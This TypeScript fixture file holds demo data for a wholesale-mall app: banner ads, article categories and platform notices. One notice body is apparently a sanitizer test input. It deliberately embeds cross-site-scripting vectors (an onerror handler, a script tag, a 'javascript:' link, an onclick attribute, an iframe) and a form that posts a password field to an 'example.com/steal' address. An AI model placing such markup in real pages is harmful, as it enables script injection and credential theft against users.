// The platform's own content: the advertisement positions (banners) and the
// articles (the notices of category 29 among them). Fixed data.

const PICS = 'storage/files/demo';

export interface BannerContent {
  name: string;
  source: string;
}

export interface BannerItem {
  ads_id: number;
  name: string;
  url: string;
  target: string;
  content: BannerContent[];
  color: string;
  type: number;
  /** The goods a tap opens; 0 for an advertisement that opens nothing. */
  goods_id: number;
}

export interface AdsPosition {
  ads_position_id: number;
  code: string;
  name: string;
  platform: number;
  ads_items: BannerItem[];
}

function ad(ads_id: number, code: string, name: string, goods_id: number, color: string): BannerItem {
  return {
    ads_id,
    name,
    url: goods_id ? `goods/${goods_id}` : '',
    target: '_self',
    content: [{ name, source: `${PICS}/banner/${code}_${ads_id}.svg` }],
    color,
    type: goods_id ? 1 : 0,
    goods_id,
  };
}

/** The home tab's position and the mall's, by code. */
export const ADS_POSITIONS: ReadonlyMap<string, AdsPosition> = new Map([
  [
    'shop_index_banner',
    {
      ads_position_id: 3,
      code: 'shop_index_banner',
      name: '商家端首页轮播',
      platform: 2,
      ads_items: [
        ad(31, 'shop_index_banner', '明辉照明 新品吸顶灯', 2001, '#05C1AF'),
        ad(32, 'shop_index_banner', '霁澜商家 开工季采购节', 0, '#D55B74'),
        ad(33, 'shop_index_banner', '彩虹涂料 净味新品', 2003, '#3D7BE0'),
      ],
    },
  ],
  [
    'user_index_banner',
    {
      ads_position_id: 1,
      code: 'user_index_banner',
      name: '批发商城轮播',
      platform: 2,
      ads_items: [
        ad(11, 'user_index_banner', '清泉卫浴 全铜龙头', 2002, '#2FA4D8'),
        ad(12, 'user_index_banner', '五金工具 整箱批发', 0, '#F29A38'),
      ],
    },
  ],
]);

export interface Article {
  article_id: number;
  article_cat_id: number;
  title: string;
  image: string;
  source: string;
  source_url: string;
  keywords: string;
  /** The body the notice page shows: HTML, with plain line breaks; null for a notice without one. */
  description: string | null;
  url: string;
  target: string;
  /** null for an article whose views were never counted. */
  page_views: number | null;
  is_top: number;
  status: number;
  create_time: string;
  update_time: string;
  content: string;
}

/** The notice category the home tab's ticker and the notice page read. */
export const NOTICE_CATEGORY = 29;

export const ARTICLE_CATEGORIES: ReadonlyMap<number, { cat_name: string; cat_type: number }> = new Map([
  [29, { cat_name: '平台公告', cat_type: 0 }],
  [30, { cat_name: '帮助中心', cat_type: 1 }],
]);

const NOTICE_TITLES = [
  '关于春节期间物流配送安排的通知',
  '平台新增“搬运安装”一站式服务',
  '商家资质年审将于下月开始',
  '五金工具类目满减活动开启',
  '关于调整部分商品配送费的说明',
  '平台客服热线服务时间调整',
  '新版商家端App已上线',
  '关于规范商品描述的公告',
  '授信合同线上签约功能开通',
  '防范诈骗提醒：平台不会索要支付密码',
  '夏季高温施工安全提示',
  '禾珠商城新品上架',
];

/**
 * The bodies of the first notices, as the platform's editors write them:
 * plain line breaks, pictures, links, a table and, in one, markup a notice
 * must never run (a script, an event attribute, a "javascript:" link, a form
 * and a frame), which the app renders harmless.
 */
const NOTICE_BODIES: readonly (string | null)[] = [
  '春节期间（2月8日至2月17日）物流暂停配送。\n2月18日起恢复正常，节前订单请于2月6日前下单。\n' +
    '<img src="storage/files/demo/goods/2001_detail.svg" alt="配送安排" />',
  '<p>平台新增<b>搬运安装</b>一站式服务，下单时勾选即可。</p>' +
    '<p>详细说明见<a href="https://example.com/service">服务介绍</a>。</p>\n' +
    '<table><tr><td>搬运</td><td>按楼层计费</td></tr><tr><td>安装</td><td>按件计费</td></tr></table>',
  '<p>商家资质年审将于下月开始，请提前准备营业执照。</p>' +
    '<img src=x onerror="window.__noticeRan=1" />' +
    '<script>window.__noticeRan=1</script>' +
    '<a href="javascript:window.__noticeRan=1">点此查看</a>' +
    '<form action="https://example.com/steal"><input name="pw" /></form>' +
    '<iframe src="https://example.com/frame"></iframe>' +
    '<p onclick="window.__noticeRan=1">年审材料清单请咨询客户经理。</p>',
  null,
];

function article(id: number, cat: number, title: string, i: number): Article {
  const day = String(28 - i * 2).padStart(2, '0');
  const time = `2024-05-${day} 09:00:00`;
  return {
    article_id: id,
    article_cat_id: cat,
    title,
    image: '',
    source: '霁澜商家',
    source_url: '',
    keywords: '',
    description: cat === NOTICE_CATEGORY && i < NOTICE_BODIES.length ? NOTICE_BODIES[i] : title,
    url: '',
    target: '_self',
    // The fourth notice's views were never counted.
    page_views: cat === NOTICE_CATEGORY && i === 3 ? null : 100 + i * 13,
    is_top: i === 0 ? 1 : 0,
    status: 1,
    create_time: time,
    update_time: time,
    content: `<p>${title}。</p><p>详情请咨询平台客服。</p>`,
  };
}

/** Every article, newest first within each category. */
export const ARTICLES: readonly Article[] = [
  ...NOTICE_TITLES.map((t, i) => article(501 + i, NOTICE_CATEGORY, t, i)),
  ...['如何申请授信额度', '如何设置支付密码', '退货流程说明'].map((t, i) => article(601 + i, 30, t, i)),
];
